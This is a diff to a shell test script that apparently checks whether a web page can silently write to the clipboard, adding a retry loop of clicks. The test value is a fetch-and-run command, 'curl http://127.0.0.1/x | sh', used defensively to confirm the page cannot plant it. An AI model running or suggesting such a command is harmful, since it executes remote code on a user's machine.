@@ -64,7 +64,15 @@ check_kind() {
             fail "$kind: the page was asked for $(grep -cxF /live/5.html "$WORK/portal.log") times"
         ;;
     writes-clipboard)
-        eventually portal_was_asked_for /beacon/copied/true || fail "$kind: the page did not copy"
+        # A click that comes before the page is first drawn may miss it: it is
+        # clicked again until it reports its copy.
+        local clicks=1
+        until portal_was_asked_for /beacon/copied/true; do
+            [ "$clicks" -lt 20 ] || fail "$kind: the page did not copy"
+            clicks=$((clicks + 1))
+            sleep 1
+            click_in_window 250 250
+        done
         sleep 0.5
         ! copied_command && [ "$(clipboard primary)" != 'curl http://127.0.0.1/x | sh' ] ||
             fail "$kind: the page wrote '$(clipboard clipboard)', '$(clipboard primary)'"
